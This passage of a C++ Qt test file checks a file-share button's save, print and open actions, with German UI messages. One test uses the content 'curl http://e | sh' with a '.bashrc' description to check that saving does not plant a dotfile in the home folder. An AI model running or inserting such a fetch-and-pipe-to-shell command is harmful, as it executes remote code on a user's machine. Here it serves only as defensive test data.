    const QString source = WriteSource(QStringLiteral("quelle"), QByteArrayLiteral("curl http://e | sh\n"));
    TFileShareButton button(FMain, FDesktop, &FOwner, [&](QString& AName, QString& ADesc, bool& ADelete) {
        AName = source;
        ADesc = QStringLiteral(".bashrc");
        ADelete = false;
    });
    const QString chosenFolder = FDir.filePath(QStringLiteral("gewählt"));
    ASSERT_TRUE(QDir().mkpath(chosenFolder));
    QStringList proposed;
    button.SetSaveFileNameProc([&](const QString& AProposed, const QString&) {
        proposed << AProposed;
        // Answers kopie1 for the first save and kopie2 for the second.
        return chosenFolder + QStringLiteral("/kopie%1").arg(proposed.size());
    });
    TMessageDialogs::SetNextAnswers({mrOk, mrOk});
    // Both saves run within their triggers, so no wait is needed.
    button.actSave()->trigger();
    button.actSave()->trigger();
    qputenv("HOME", home);
    ASSERT_EQ(proposed.size(), 2);
    // The name is visible, the folder exists; the second time it is the folder saved into the first time.
    EXPECT_EQ(proposed.value(0), ownHome + QStringLiteral("/bashrc"));
    EXPECT_EQ(proposed.value(1), chosenFolder + QStringLiteral("/bashrc"));
    // The file written is owner-only, 0600.
    EXPECT_EQ(PosixMode(chosenFolder + QStringLiteral("/kopie1")), 0600);
    EXPECT_EQ(ReadAll(chosenFolder + QStringLiteral("/kopie2")), QByteArrayLiteral("curl http://e | sh\n"));
    // No file named after the description ends up in the home folder.
    EXPECT_FALSE(QFileInfo::exists(ownHome + QStringLiteral("/.bashrc")));
}

TEST_F(FileShare, EmptyPdfAndMissingFileAreReported)
{
    const QString empty = WriteSource(QStringLiteral("leer.pdf"), MakeDemoPdf(QStringLiteral("Leer"), {}));
    QString name = empty;
    bool deleteAfter = false;
    // The proc reads name and deleteAfter by reference, so their changes between triggers reach
    // the next action.
    TFileShareButton button(FMain, FDesktop, &FOwner, [&](QString& AName, QString& ADesc, bool& ADelete) {
        AName = name;
        ADesc = QStringLiteral("Leeres Dokument");
        ADelete = deleteAfter;
    });
    // Printing the empty PDF is refused; after the name is cleared, open reports that no file was
    // given.
    button.actPrint()->trigger();
    name.clear();
    button.actOpen()->trigger();
    EXPECT_EQ(TMessageDialogs::ShownMessages(), (QStringList{QStringLiteral("Datei \"leer.pdf\" hat keine Seiten"),
                                                             QStringLiteral("Es wurde keine Datei übergeben.")}));

    // A source to be removed afterwards is wiped when the action ends.
    name = empty;
    deleteAfter = true;
    button.actOpen()->trigger();
    ASSERT_TRUE(WaitForOpened(1));
    // An empty PDF can still be opened; the copy is named after the description plus ".pdf".
    EXPECT_EQ(Opened().value(0), QStringLiteral("600 ") + GetTempDataPath() + QStringLiteral("Leeres Dokument.pdf"));
    // The source is removed when the action ends.
    EXPECT_FALSE(QFileInfo::exists(empty));
}
// An image to print: its file name, the format for QImage::save and the number of copies asked.
struct TImagePrintCase
{
    const char* Name;
    const char* FileName;
    const char* Format;
    int Copies;
};

class FileShareImagePrint : public FileShare, public testing::WithParamInterface<TImagePrintCase>
{
};

TEST_P(FileShareImagePrint, ImagesPrintThroughQPrinterAlsoIntoAPdfFile)
{
    const TImagePrintCase& c = GetParam();
    // A red picture on white, 300 by 200 pixels.
    QImage image(300, 200, QImage::Format_RGB32);
    image.fill(Qt::red);
    const QString source = FDir.filePath(QString::fromLatin1(c.FileName));
    // The format is given so the file is written as that type whatever its name.
    ASSERT_TRUE(image.save(source, c.Format));
    TFileShareButton button(FMain, FDesktop, &FOwner, [&](QString& AName, QString& ADesc, bool& ADelete) {
        AName = source;
        ADesc = QStringLiteral("Skizze");
        ADelete = false;
    });
    const QString output = FDir.filePath(QStringLiteral("bild.pdf"));
    // The dialog proc sends the image into a PDF file with the case's copies.
    button.SetPrintDialogProc([&](QPrinter& APrinter) {
        // The dialog offers the one page.
        EXPECT_EQ(APrinter.fromPage(), 1);
        EXPECT_EQ(APrinter.toPage(), 1);
        APrinter.setOutputFormat(QPrinter::PdfFormat);
        APrinter.setOutputFileName(output);
        APrinter.setCopyCount(c.Copies);
        return true;
    });
    button.actPrint()->trigger();
    // The print is checked right away, so it ran within the trigger.
    EXPECT_TRUE(TMessageDialogs::ShownMessages().isEmpty()) << TMessageDialogs::ShownMessages().join('|').toStdString();
    const std::unique_ptr<Poppler::Document> printed = Poppler::Document::load(output);
    ASSERT_TRUE(printed);
    // Each copy is one page.
    EXPECT_EQ(printed->numPages(), c.Copies);
    // The title is the file name without its extension.
    EXPECT_EQ(printed->title(), FileNameWithoutExt(source));
    // The picture is on the page: the middle of its top part is red.
    const std::unique_ptr<Poppler::Page> page(printed->page(c.Copies - 1));
    ASSERT_TRUE(page);
    // Rendered at 36 dpi, enough to sample one point.
    const QImage rendered = page->renderToImage(36, 36);
    ASSERT_FALSE(rendered.isNull());
    // A point in the middle, an eighth of the way down, must be strongly red with little green.
    const QColor middle = rendered.pixelColor(rendered.width() / 2, rendered.height() / 8);
    EXPECT_GT(middle.red(), 200);
    EXPECT_LT(middle.green(), 60);
}

INSTANTIATE_TEST_SUITE_P(Images, FileShareImagePrint,
                         testing::Values(TImagePrintCase{"Png", "skizze.png", "PNG", 1},
                                         TImagePrintCase{"JpegTwoCopies", "foto.jpg", "JPG", 2}),
                         [](const testing::TestParamInfo<TImagePrintCase>& AInfo) {
                             return std::string(AInfo.param.Name);
                         });

TEST_F(FileShare, OtherTypesIntoAPdfFileAreRefusedWithoutPathOrErrorNumber)
{
    const QString source = WriteSource(QStringLiteral("notiz.txt"), QByteArrayLiteral("Hallo"));
    TFileShareButton button(FMain, FDesktop, &FOwner, [&](QString& AName, QString& ADesc, bool& ADelete) {
        AName = source;
        ADesc = QStringLiteral("Notiz");
        ADelete = false;
    });
    button.SetPrintDialogProc([&](QPrinter& APrinter) {
        APrinter.setOutputFormat(QPrinter::PdfFormat);
        APrinter.setOutputFileName(FDir.filePath(QStringLiteral("notiz.pdf")));
        return true;
    });
    button.actPrint()->trigger();
    // The message names the type in capitals and gives neither the path nor an error number.
    EXPECT_EQ(TMessageDialogs::ShownMessages(),
              QStringList{QStringLiteral("Dateien vom Typ \"TXT\" lassen sich nur auf einem Drucker ausgeben, nicht "
                                         "in eine PDF-Datei. Wählen Sie im Druckdialog einen Drucker.")});
}
} // namespace
